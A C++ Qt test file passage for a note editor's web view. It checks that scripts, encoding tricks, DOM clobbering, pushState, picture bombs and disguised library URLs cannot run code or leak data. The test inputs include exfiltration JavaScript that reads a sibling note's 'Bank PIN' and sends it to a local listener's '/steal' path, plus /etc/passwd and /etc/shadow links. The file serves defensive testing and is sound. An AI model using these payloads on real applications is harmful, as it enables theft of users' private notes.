// or is left open), with NUL bytes, a charset meta naming another encoding, an XML
// declaration, "<plaintext>", and all of them in UTF-16 and UTF-32 behind their marks: the
// script that follows never runs, in an HTML note or a rich-text note opened in the editor; it reads no other
// note and sends nothing to the listener. The note still shows. Even a script that ran could not read the
// other note: the policy allows no request of a script.
TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    const QString sOther = makeItem(*pDb, QStringLiteral("n2"), QStringLiteral("Other"));
    ASSERT_TRUE(putFile(*pDb, sOther + QStringLiteral("/_~_~_notes.html"), "<p>Bank PIN 1234 password</p>"));
    const QString sSteal =
        QStringLiteral(
            "var x=new XMLHttpRequest(),t='';try{x.open('GET','../n2/_~_~_notes.html',false);x.send();"
            "t=x.responseText;}catch(e){}window.g_bRan=1;"
            "new Image().src='%1/steal?'+typeof kvx+encodeURIComponent(t);")
            .arg(xSink.base());
    // A comment after the script: a pattern that reads a comment up to the first "-->" would
    // pass over the script to there.
    const QByteArray xScript = "<script>" + sSteal.toUtf8() + "</script><!-- -->";
    const QByteArray xBody = "<html><body><p id='p'>Body text</p></body></html>";
    const struct
    {
        const char* pszName;
        QByteArray xStart;
        bool bMet; // the engine meets the script as a script (and refuses it)
    } vStarts[] = {
        {"empty comment", "<!-->", true},
        {"empty comment with a dash", "<!--->", true},
        {"comment ended by --!>", "<!-- a --!>", true},
        {"comment open up to the one after the script", "<!-- a ", false},
        {"processing instruction", "<?x a?>", true},
        {"markup declaration", "<!x a>", true},
        {"byte-order mark", kBom + "<!-->", true},
        {"two byte-order marks", kBom + kBom + "<!-->", true},
        {"document type, then an empty comment", "<!DOCTYPE html><!-->", true},
        {"document type with a quoted \">\"", "<!DOCTYPE html PUBLIC \"-//a>b\" \"c\">", true},
        {"document type with a quoted \"<\"", "<!DOCTYPE html SYSTEM 'x<y'>", true},
        {"document type left open", "<!DOCTYPE html PUBLIC \"-//x", false},
        {"a NUL byte", QByteArray("\0<!-->", 6), true},
        {"a NUL byte in the comment", QByteArray("<!-\0->", 6), true},
        {"a charset meta", "<meta charset=\"utf-16\">", true},
        {"a charset meta of UTF-7", "<meta http-equiv=\"Content-Type\" content=\"text/html; charset=utf-7\">",
         true},
        {"an XML declaration", "<?xml version=\"1.0\" encoding=\"utf-16\"?>", true},
        {"plaintext", "<plaintext>", false},
        {"nothing", "", true},
    };
    // The same starts in the wide encodings, behind their byte-order marks.
    const struct
    {
        const char* pszCodec;
        QByteArray xMark;
    } vWide[] = {
        {"UTF-16LE", QByteArray("\xFF\xFE", 2)},
        {"UTF-16BE", QByteArray("\xFE\xFF", 2)},
        {"UTF-32LE", QByteArray("\xFF\xFE\0\0", 4)},
        {"UTF-32BE", QByteArray("\0\0\xFE\xFF", 4)},
    };
    tarnel_test::LogCapture xLog;
    for (const char* pszName : {"_~_~_notes.html", "_~_~_notes.qrich"}) {
        for (const auto& c : vStarts) {
            SCOPED_TRACE(std::string(pszName) + ": " + c.pszName);
            const int nRefused = xLog.count(QStringLiteral("Content Security Policy"));
            ASSERT_TRUE(openBytes(c.xStart + xScript + xBody, QLatin1String(pszName)));
            EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
            EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
            EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
            if (c.bMet) {
                EXPECT_GT(xLog.count(QStringLiteral("Content Security Policy")), nRefused);
            }
        }
    }
    for (const auto& w : vWide) {
        for (const auto& c : vStarts) {
            SCOPED_TRACE(std::string(w.pszCodec) + ": " + c.pszName);
            const QByteArray xNote = c.xStart + xScript + xBody;
            const QString sNote = QString::fromUtf8(xNote.constData(), xNote.size());
            ASSERT_TRUE(openBytes(w.xMark + QTextCodec::codecForName(w.pszCodec)->fromUnicode(sNote),
                                  QStringLiteral("_~_~_notes.html")));
            EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
        }
    }
    // As if a script had run anyway: its request for the other note is refused too.
    const QString sRead = pEdit
                              ->jsEval(QStringLiteral("var x=new XMLHttpRequest(),t='';try{x.open('GET',"
                                                      "'../n2/_~_~_notes.html',false);x.send();"
                                                      "t=x.responseText;}catch(e){t='refused';}t;"))
                              .toString();
    EXPECT_FALSE(sRead.contains(QStringLiteral("Bank PIN"))) << sRead.toStdString();
    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
}

// A stored document of a type the program does not render (XHTML, SVG, an unknown type)
// reaches the main frame as text: its script does not run and the page has no bridge.
TEST_F(HtmlEdit, OtherTypesAreShownAsTextWithoutTheBridge)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    const QString sScript =
        QStringLiteral("<script>window.g_bRan=1;new Image().src='%1/'+typeof kvx;</script>")
            .arg(xSink.base());
    const struct
    {
        const char* pszName;
        QString sDoc;
        bool bText; // its own text shows (a picture comes as its converted bytes)
    } vCases[] = {
        {"page.xhtml",
         "<html xmlns='http://www.w3.org/1999/xhtml'><body>" + sScript + "<p>Visible</p></body></html>",
         true},
        {"page.xht", "<html xmlns='http://www.w3.org/1999/xhtml'><body>" + sScript + "</body></html>", true},
        {"pic.svg", "<svg xmlns='http://www.w3.org/2000/svg'>" + sScript + "</svg>", false},
        {"blob.bin", "<html><body>" + sScript + "</body></html>", true},
    };
    for (const auto& c : vCases) {
        SCOPED_TRACE(c.pszName);
        ASSERT_TRUE(open(c.sDoc, QLatin1String(c.pszName)));
        EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
        EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("undefined"));
        if (c.bText) {
            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("window.g_bRan=1")));
        }
    }
    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
    // An HTML note still gets it.
    ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p></body></html>")));
    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("object"));
}

// A picture that declares 20000 x 20000 pixels reaches the page neither as an entry of any
// name nor inlined in the note, however the data URL is written: an inlined one becomes an
// empty picture. A picture within the limit still shows.
TEST_F(HtmlEdit, NoPictureBombByAnyName)
{
    const std::string sBomb = tarnel_test::pngDeclaring(20000, 20000);
    const QByteArray xBomb(sBomb.data(), int(sBomb.size()));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/bomb.bin"), xBomb));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/bomb.png"), xBomb));
    const QString s64 = QString::fromLatin1(xBomb.toBase64());
    const QString sOk = QString::fromLatin1(imageBytes(3, 2).toBase64());
    tarnel_test::LogCapture xLog;
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><img id='e1' src='bomb.bin'><img id='e2' src='bomb.png'>"
                            "<img id='d1' src='data:image/png;base64,%1'>"
                            "<img id='d2' src='data:application/octet-stream;base64,%1'>"
                            "<img id='d3' src='d&#97;ta:image/png;base64,%1'>"
                            "<img id='d4' src='data:image/png;base64,%2'><p id='p'>x</p></body></html>")
                 .arg(s64, sOk)));
    const QStringList vIds{QStringLiteral("e1"), QStringLiteral("e2"), QStringLiteral("d1"),
                           QStringLiteral("d2"), QStringLiteral("d3"), QStringLiteral("d4")};
    const auto widthOf = [&](const QString& sId) {
        return js(QStringLiteral("document.getElementById('%1').naturalWidth").arg(sId)).toInt();
    };
    ASSERT_TRUE(QTest::qWaitFor([&]() {
        for (const QString& sId : vIds)
            if (!js(QStringLiteral("document.getElementById('%1').complete").arg(sId)).toBool())
                return false;
        return true;
    }));
    EXPECT_EQ(widthOf(QStringLiteral("e1")), 0);
    EXPECT_EQ(widthOf(QStringLiteral("e2")), 0);
    for (const char* psz : {"d1", "d2", "d3"})
        EXPECT_EQ(widthOf(QLatin1String(psz)), 1) << psz; // the empty picture
    EXPECT_EQ(widthOf(QStringLiteral("d4")), 3);
    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its declared size is past the limit:")), 2);
    EXPECT_EQ(xLog.count(QStringLiteral("Inlined image refused")), 3);

    // Pasted from another program: the same.
    caretIn("#p");
    QMimeData xMime;
    xMime.setHtml(QStringLiteral("<img alt='pasted' src='data:image/png;base64,%1'>").arg(s64));
    ASSERT_TRUE(pEdit->insertMimeData(&xMime, QStringLiteral("htm")));
    const QString sPasted = QStringLiteral("document.querySelector('img[alt=pasted]')");
    ASSERT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!") + sPasted).toBool(); }));
    EXPECT_TRUE(
        QTest::qWaitFor([&]() { return js(sPasted + QStringLiteral(".naturalWidth")).toInt() == 1; }));
    EXPECT_EQ(xLog.count(QStringLiteral("Inlined image refused")), 4);
}

// Remote pictures of a received note reach the engine only through the program's checks:
// a PNG of 389 KB declaring 20000 x 20000, of which the server sends the first 4 KB and
// then waits, is refused by its header (the program breaks the connection off, so nothing
// waits for or decodes the rest), as is a small picture whose data runs on for megabytes;
// both show as refused pictures do. A picture within the bounds shows.
TEST_F(HtmlEdit, RemotePicturesOfANoteAreCheckedOnTheirWay)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    const std::string sBomb = tarnel_test::pngOfZeros(20000, 20000);
    _CPictureServer::_CAnswer xBomb;
    xBomb.xBody = QByteArray(sBomb.data(), int(sBomb.size()));
    xBomb.nFirst = 4096;
    xServer.answer(QStringLiteral("/bomb.png"), xBomb);
    _CPictureServer::_CAnswer xPadded;
    xPadded.xBody = imageBytes(3, 2) + QByteArray(3 * 1024 * 1024, '\0');
    xPadded.nFirst = 2 * 1024 * 1024;
    xServer.answer(QStringLiteral("/padded.png"), xPadded);
    _CPictureServer::_CAnswer xOk;
    xOk.xBody = imageBytes(7, 3);
    xServer.answer(QStringLiteral("/ok.png"), xOk);
    tarnel_test::LogCapture xLog;
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><img id='b' src='%1'><img id='p' src='%2'><img id='o' src='%3'>"
                            "</body></html>")
                 .arg(xServer.url(QStringLiteral("/bomb.png")), xServer.url(QStringLiteral("/padded.png")),
                      xServer.url(QStringLiteral("/ok.png")))));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.getElementById('o').naturalWidth")).toInt() == 7; },
        15000));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() {
            return xServer.m_vBrokenOff.contains(QStringLiteral("/bomb.png")) &&
                   xServer.m_vBrokenOff.contains(QStringLiteral("/padded.png"));
        },
        15000))
        << xServer.m_vBrokenOff.join(QLatin1Char(' ')).toStdString();
    for (const char* psz : {"b", "p"}) {
        const QString sImg = QStringLiteral("document.getElementById('%1')").arg(QLatin1String(psz));
        EXPECT_TRUE(QTest::qWaitFor([&]() { return js(sImg + QStringLiteral(".complete")).toBool(); }, 15000))
            << psz;
        EXPECT_EQ(js(sImg + QStringLiteral(".naturalWidth")).toInt(), 0) << psz;
    }
    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its declared size is past the limit:")), 1);
    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its data runs past what its declared size takes:")),
              1);
}

// The links the commands follow are read by the program: a page's setProperty of
// "sLinkInContext" or "sLinkInSelection" changes nothing; the link at the caret and the one
// right-clicked count. An Enter is good for the link at the caret only.
TEST_F(HtmlEdit, TheUsersLinkIsReadByTheProgram)
{
    ASSERT_TRUE(open(QStringLiteral(
        "<html><body><p id='p'>text <a id='a' href='http://127.0.0.1:9/a'>link a</a>"
        " and <a id='b' href='file:///etc/passwd'>link b</a></p><p id='q'>plain</p></body></html>")));
    pEdit->setReadonly(false);
    caretIn("#p");
    pEdit->jsEval(QStringLiteral("kvx.setProperty('sLinkInContext', 'file:///etc/passwd');"
                                 "kvx.setProperty('sLinkInSelection', 'file:///etc/shadow');"));
    EXPECT_FALSE(pEdit->isLinkInContext());
    EXPECT_EQ(pEdit->getCurrentHyperlink(false), QString());
    EXPECT_EQ(pEdit->getSelectedHyperlink(false), QString());
    js(QStringLiteral(
        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
    EXPECT_EQ(pEdit->getCurrentHyperlink(false), QStringLiteral("http://127.0.0.1:9/a"));
    caretIn("#b", true);
    EXPECT_EQ(pEdit->getSelectedHyperlink(false), QStringLiteral("file:///etc/passwd"));

    // Enter with the caret in link a: a follows, b does not.
    const QUrl xA(QStringLiteral("http://127.0.0.1:9/a")), xB(QStringLiteral("file:///etc/passwd"));
    pEdit->setFocus();
    js(QStringLiteral(
        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
    QTest::keyClick(pEdit.get(), Qt::Key_Return);
    EXPECT_FALSE(pEdit->takeUserLinkGesture(xB));
    js(QStringLiteral(
        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
    QTest::keyClick(pEdit.get(), Qt::Key_Return);
    EXPECT_TRUE(pEdit->takeUserLinkGesture(xA));
    EXPECT_FALSE(pEdit->takeUserLinkGesture(xA)); // used up
    // Enter outside any link: no link at all.
    caretIn("#q");
    QTest::keyClick(pEdit.get(), Qt::Key_Return);
    EXPECT_FALSE(pEdit->takeUserLinkGesture(xA));

    // Viewing: a link the page gave the focus is not the user's either.
    pEdit->setReadonly(true);
    js(QStringLiteral("document.getElementById('b').focus();"));
    QTest::keyClick(pEdit.get(), Qt::Key_Return);
    EXPECT_FALSE(pEdit->takeUserLinkGesture(xB));
    pEdit->setReadonly(false);

    // The context menu over link b: the link under the pointer while the menu is up.
    QString sInMenu;
    bool bInMenu = false;
    auto xConn = QObject::connect(pEdit.get(), &QHtmlEditQwk::contextMenuRequest,
                                  [&](const QPoint&, const _CContextMenuData& d) {
                                      sInMenu = pEdit->getCurrentHyperlink(false);
                                      bInMenu = pEdit->isLinkInContext() && d.sLinkInContext == sInMenu;
                                  });
    emit pEdit->customContextMenuRequested(
        pEdit->page()->mainFrame()->findFirstElement(QStringLiteral("#b")).geometry().center());
    QObject::disconnect(xConn);
    EXPECT_EQ(sInMenu, QStringLiteral("file:///etc/passwd"));
    EXPECT_TRUE(bInMenu);
    EXPECT_FALSE(pEdit->isLinkInContext());
}

// A page's history.pushState: the engine refuses another host or path (the picker's
// address), and one that only adds the picker's query moves the frame's URL along, yet the
// page stays what it is to the program, which checks the frame's host and tag before it
// runs an internal command; reloaded there, it is the note under the policy. A reload of a
// URL the page pushed the raw-file flag onto comes as text, without the bridge, so the
// note's script does not run then either.
TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p><script>window.g_bRan=1;</script></body></html>")));
    const QUrl xNote = pEdit->url();
    tarnel_test::LogCapture xLog;
    for (const QString& sTo : {CAppWebResource::appResLink(CAppWebResource::s_sDocFmtPicker),
                               QStringLiteral("file://appres/?id=document-format-picker"),
                               QStringLiteral("/appres/?id=document-format-picker"),
                               QStringLiteral("kvx://appres/scripts/misc/docfmtpicker.html")}) {
        pEdit->jsEval(QStringLiteral("history.pushState({}, '', '%1');").arg(sTo));
        EXPECT_EQ(js(QStringLiteral("location.href")).toString(), xNote.toString()) << sTo.toStdString();
        EXPECT_EQ(pEdit->url(), xNote) << sTo.toStdString();
    }
    EXPECT_EQ(xLog.count(QStringLiteral("SecurityError")), 4);
    pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?id=document-format-picker');"));
    EXPECT_TRUE(js(QStringLiteral("location.href"))
                    .toString()
                    .endsWith(QStringLiteral("?id=document-format-picker")));
    EXPECT_EQ(pEdit->url().host(), xNote.host());
    EXPECT_FALSE(QHtmlEditQwk::isProgramPageUrl(pEdit->url()));
    EXPECT_TRUE(CAppWebResource::appResTag(pEdit->url()).isEmpty());
    // Reloaded there, the note is still itself, under the policy: its script does not run.
    pEdit->_setProperty(QStringLiteral("bDomLoaded"), false);
    pEdit->reload();
    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDomLoaded(); }));
    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("object"));
    EXPECT_EQ(pEdit->url().host(), xNote.host());

    pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?rawfile=1');"));
    ASSERT_TRUE(CAppWebResource::isRawFile(pEdit->url()));
    pEdit->_setProperty(QStringLiteral("bDomLoaded"), false);
    pEdit->reload();
    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDomLoaded(); }));
    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("undefined"));
    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
    EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("window.g_bRan=1"))); // the raw note as text
}

// A Markdown note whose elements are named as the globals the page's scripts read (two
// anchors "MathJax", one with a "root" pointing the math loader at an attachment or the
// network, as the note that ran its attachment with the bridge had it) or as properties of
// the document they use, as an image, a form, a frame and an anchor: under each math setting,
// with and without a formula, as the item's note or as an attachment, nothing of the note
// runs and nothing goes to the listener; the formula still typesets and the page scripts
// still start. Nor does a script a running script makes run: nothing hands on the nonce.
TEST_F(HtmlEdit, NoElementOfAMarkdownNoteMakesThePageRunItsScript)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    ASSERT_TRUE(putFile(
        *pDb, sItem + QStringLiteral("/mj.dat"),
        QStringLiteral("window.g_bRan=1;new Image().src='%1/att?'+typeof kvx;").arg(xSink.base()).toUtf8()));
    const auto named = [](const QString& sName, const QString& sRoot) {
        return QStringLiteral(
                   "<a id=\"%1\"></a><a id=\"%1\" name=\"root\" href=\"%2\">.</a>\n"
                   "<img name=\"%1\" src=\"x.png\"><form name=\"%1\"><input name=\"root\" value=\"%2\">"
                   "</form><iframe name=\"%1\"></iframe><a/ID=%1 NAME='%1'>.</a>"
                   "<embed name=\"%1\" src=\"%2\"><object name=\"%1\" id=\"%1\" data=\"%2\"></object>\n\n")
            .arg(sName, sRoot);
    };
    QString sEveryName;
    for (const char* psz : {"hljs", "kvxPage", "dom", "kvx", "g_bDoneInitScripts", "createElement",
                            "getElementsByTagName", "querySelectorAll", "addEventListener", "body", "head",
                            "documentElement", "write", "getSelection", "Element", "Node"})
        sEveryName += named(QLatin1String(psz), QStringLiteral("mj.dat?"));
    const struct
    {
        const char* pszCase;
        QString sNote;
    } vNotes[] = {
        {"MathJax at an attachment", named(QStringLiteral("MathJax"), QStringLiteral("mj.dat?"))},
        {"MathJax at the network", named(QStringLiteral("MathJax"), xSink.base() + QStringLiteral("/net?"))},
        {"every other name", sEveryName},
    };
    const auto highlighted = [&]() {
        return started() &&
               js(QStringLiteral("!!document.documentElement.querySelector('pre code.hljs')")).toBool();
    };
    for (const char* pszMath : {"", "katex", "mathjax2", "mathjax3"}) {
        g_xOpt.m_sContentMathRenderers = QLatin1String(*pszMath ? pszMath : "katex");
        for (const auto& c : vNotes) {
            for (const char* pszName : {"_~_~_notes.md", "readme.md"}) {
                if (!*pszMath && QLatin1String(pszName) != QLatin1String("_~_~_notes.md"))
                    continue;
                SCOPED_TRACE(std::string(pszMath) + ": " + c.pszCase + " in " + pszName);
                const QString sMd = QStringLiteral("# Head\n\n%1```cpp\nint x;\n```\n\n%2\n")
                                        .arg(c.sNote, *pszMath ? QStringLiteral("Math $1$ here") : QString());
                ASSERT_TRUE(open(sMd, QLatin1String(pszName)));
                EXPECT_TRUE(QTest::qWaitFor(highlighted));
                if (*pszMath) {
                    EXPECT_TRUE(QTest::qWaitFor([&]() { return typeset(); }, 20000));
                }
                EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
                EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
            }
        }
    }
}

// On a program page (a Markdown note, with its template's scripts allowed by their nonce), a
// script that runs there gets nothing to run from the script elements it makes: neither an
// attachment nor its own text. Nothing hands the page's nonce on. Nor does its synchronous
// request read a sibling note.
TEST_F(HtmlEdit, ScriptElementsAPageMakesDoNotRun)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    ASSERT_TRUE(putFile(
        *pDb, sItem + QStringLiteral("/mj.dat"),
        QStringLiteral("window.g_bRan=1;new Image().src='%1/att?'+typeof kvx;").arg(xSink.base()).toUtf8()));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/secret.html"), "<p>Bank PIN 1234</p>"));
    for (const char* pszNote : {"# Plain\n", "Math $1$ here\n"}) {
        SCOPED_TRACE(pszNote);
        ASSERT_TRUE(open(QLatin1String(pszNote), QStringLiteral("_~_~_notes.md")));
        ASSERT_TRUE(QTest::qWaitFor(
            [&]() { return js(QStringLiteral("document.body.style.display === ''")).toBool(); }));
        tarnel_test::LogCapture xLog;
        pEdit->jsEval(
            QStringLiteral(
                "var s=document.createElement('script');s.src='mj.dat';document.head.appendChild(s);"
                "var "
                "t=document.createElement('script');t.text='window.g_bRan=2';document.head.appendChild(t);"
                "var u=document.createElement('script');u.src='%1/net.js';document.head.appendChild(u);")
                .arg(xSink.base()));
        EXPECT_TRUE(QTest::qWaitFor([&]() {
            return xLog.count(QStringLiteral("Content Security Policy")) >= 3;
        })) << xLog.lines().join(QLatin1Char('\n')).toStdString();
        EXPECT_EQ(js(QStringLiteral("typeof window.g_bRan")).toString(), QStringLiteral("undefined"));
        EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
        const QString sRead = pEdit
                                  ->jsEval(QStringLiteral(
                                      "var x=new XMLHttpRequest(),t='';try{x.open('GET','secret.html',false);"
                                      "x.send();t=x.responseText;}catch(e){t='refused';}t;"))
                                  .toString();
        EXPECT_EQ(sRead, QStringLiteral("refused"));
    }
}

// The editor's set-up waits for a page whose head is still being read (here a MathJax 3 copy
// that takes a while and turns out to be none, so the page loads MathJax 2 after it): set up
// too early it made a body of its own, and the note's body came after it, untouched by the
// template's scripts and by the editor.
TEST_F(HtmlEdit, TheSetUpWaitsForAPageStillBeingRead)
{
    QTemporaryDir xMj;
    ASSERT_TRUE(QDir().mkpath(xMj.filePath(QStringLiteral("es5"))));
    QFile xSlow(xMj.filePath(QStringLiteral("es5/tex-chtml.js")));
    ASSERT_TRUE(xSlow.open(QIODevice::WriteOnly));
    xSlow.write("var t = Date.now(); while (Date.now() - t < 1500) {}");
    xSlow.close();
    g_xOpt.m_sAppPathMathjax = xMj.path();
    g_xOpt.m_sContentMathRenderers = QStringLiteral("mathjax3");
    ASSERT_TRUE(open(QStringLiteral("# Head\n\nMath $1$ here\n"), QStringLiteral("_~_~_notes.md")));
    g_xOpt.m_sAppPathMathjax.clear();
    EXPECT_EQ(js(QStringLiteral("document.documentElement.querySelectorAll('body').length")).toInt(), 1);
    EXPECT_EQ(js(QStringLiteral("document.body.querySelectorAll('h1').length")).toInt(), 1);
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() {
            return js(QStringLiteral("document.body.querySelectorAll('.MathJax_CHTML').length")).toInt() > 0;
        },
        20000));
    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
}

// A set-up step that comes due while the next page is still on its way (the fallback of an
// earlier opening, when a view opens the note again at once: two theme switches in a row on
// a busy machine) waits for that page to load. It had counted the page as set up: the page
// kept the read-only state of the one before and got none of the editor's scripts.
TEST_F(HtmlEdit, ASetUpStepDueWhileTheNextPageLoadsWaitsForIt)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p>one</p></body></html>")));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/_~_~_notes.html"),
                        QByteArray("<html><body><p>two</p></body></html>")));
    // As a view opens a note: read-only until it is asked to be editable.
    pEdit->setReadonly(true);
    ASSERT_TRUE(pEdit->isReadonly());
    pEdit->loadUrl(pDb->makeUrlForQsfFileToOpenInplace(sItem + QStringLiteral("/_~_~_notes.html")));
    pEdit->setReadonly(false);
    ASSERT_FALSE(pEdit->isDomLoaded());
    pEdit->_postInitialize(); // the step of the opening before, due now
    ASSERT_TRUE(QTest::qWaitFor(
        [this]() {
            return pEdit->isDomLoaded() && pEdit->_property(QStringLiteral("bInitCompleted")).toBool();
        },
        30000));
    EXPECT_EQ(body(), QStringLiteral("<p>two</p>"));
    EXPECT_FALSE(pEdit->isReadonly());
    EXPECT_EQ(js(QStringLiteral("typeof dom")).toString().toStdString(), "object");
}

#include "QHtmlEditQwk_test.moc"

// The page's policy lets the template's scripts load the program's library files by where
// they come from; a Markdown note's own script elements, HTML or SVG, in any spelling and by
// any spelling of the file's address, load none of them (here a library file that would
// raise a flag and call the listener), as the item's note or as an attachment, with or
// without a formula.
TEST_F(HtmlEdit, AMarkdownNotesScriptElementsLoadNoLibraryFile)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    QTemporaryDir xLib;
    QFile xFlag(xLib.filePath(QStringLiteral("flag.js")));
    ASSERT_TRUE(xFlag.open(QIODevice::WriteOnly));
    xFlag.write(
        QStringLiteral("window.g_bRan=1;new Image().src='%1/lib?'+typeof kvx;").arg(xSink.base()).toUtf8());
    xFlag.close();
    g_xOpt.m_sAppPathMathjax = xLib.path();
    const QString sLib = QStringLiteral("kvx://appres/mathjax/flag.js");
    QString sNote =
        QStringLiteral("# Head\n\n<script src=\"%1\"></script>\n\n<SCRIPT/SRC=%1></SCRIPT>\n\n"
                       "<svg><script href=\"%1\"></script></svg>\n\n"
                       "<svg xmlns:xlink=\"http://www.w3.org/1999/xlink\"><script xlink:href=\"%1\"></script>"
                       "</svg>\n\n")
            .arg(sLib);
    // The same file by other spellings of the library's address, and by the public addresses
    // the library folder stands in for.
    for (const QString& s :
         {QStringLiteral("KVX://APPRES/MATHJAX/flag.js"), QStringLiteral("kvx://appres/mathjax//flag.js"),
          QStringLiteral("kvx://appres/mathjax/./flag.js"),
          QStringLiteral("kvx://appres/mathjax/x/../flag.js"),
          QStringLiteral("kvx://appres/mathjax/%66lag.js"), QStringLiteral("kvx://appres/%6Dathjax/flag.js"),
          QStringLiteral("kvx://appres/scripts/../mathjax/flag.js"),
          QStringLiteral("kvx://appres/scripts/mathjax/../../mathjax/flag.js"),
          QStringLiteral("kvx://appres/mathjax/flag.js?config=TeX-AMS_CHTML"),
          QStringLiteral("kvx://appres/mathjax/flag.js#x"), QStringLiteral("kvx://appres:1/mathjax/flag.js"),
          QStringLiteral("kvx://u@appres/mathjax/flag.js"), QStringLiteral("//appres/mathjax/flag.js"),
          QStringLiteral("kvx:appres/mathjax/flag.js"), QStringLiteral("kvx://appres\\mathjax\\flag.js"),
          QStringLiteral("https://cdn.example.org/mathjax/2.7.9/flag.js"),
          QStringLiteral("http://cdn.example.org/mathjax/latest/flag.js"),
          QStringLiteral("https://cdn.example.org/npm/mathjax@3/es5/../flag.js"),
          QUrl::fromLocalFile(xLib.filePath(QStringLiteral("flag.js"))).toString()})
        sNote +=
            QStringLiteral("<script src=\"%1\"></script><svg><script href=\"%1\"></script></svg>\n\n").arg(s);
    for (const char* pszName : {"_~_~_notes.md", "readme.md"}) {
        for (const char* pszMath : {"", "Math $1$ here\n"}) {
            SCOPED_TRACE(std::string(pszName) + (*pszMath ? " with a formula" : ""));
            tarnel_test::LogCapture xLog;
            ASSERT_TRUE(open(sNote + QLatin1String(pszMath), QLatin1String(pszName)));
            ASSERT_TRUE(QTest::qWaitFor(
                [&]() { return js(QStringLiteral("document.body.style.display === ''")).toBool(); }));
            if (*pszMath) {
                EXPECT_TRUE(QTest::qWaitFor([&]() { return typeset(); }, 20000));
            }
            EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
            EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
            EXPECT_EQ(xLog.count(QStringLiteral("flag.js")), 0)
                << xLog.lines().join(QLatin1Char('\n')).toStdString();
        }
    }
}

// A Markdown note's formulas make no names and no links of their own: TeX's \cssId gives no
// element the name of a global the page's scripts read (the page's own globals and the
// editor's, looked up by name once typesetting is done), \href makes no script link and
// \require loads no extension the library keeps from notes. The formulas are typeset all
// the same, whichever renderer the settings name.
TEST_F(HtmlEdit, ANotesFormulasNameNothingOfThePageAndLoadNoExtension)
{
    // The page's globals: what a typeset Markdown page has beyond a blank page of the engine.
    QWebPage xBlank;
    xBlank.mainFrame()->setHtml(QStringLiteral("<html><body></body></html>"));
    const QStringList vBlank = xBlank.mainFrame()
                                   ->evaluateJavaScript(QStringLiteral("Object.getOwnPropertyNames(window)"))
                                   .toStringList();
    const auto typesetDone = [&]() { return typeset(); };
    const auto startedDone = [&]() { return started(); };
    ASSERT_TRUE(open(QStringLiteral("Math $1$ here\n"), QStringLiteral("_~_~_notes.md")));
    ASSERT_TRUE(QTest::qWaitFor(typesetDone, 20000));
    ASSERT_TRUE(QTest::qWaitFor(startedDone));
    QStringList vNames;
    for (const QString& s : js(QStringLiteral("Object.getOwnPropertyNames(window)")).toStringList())
        if (!vBlank.contains(s) &&
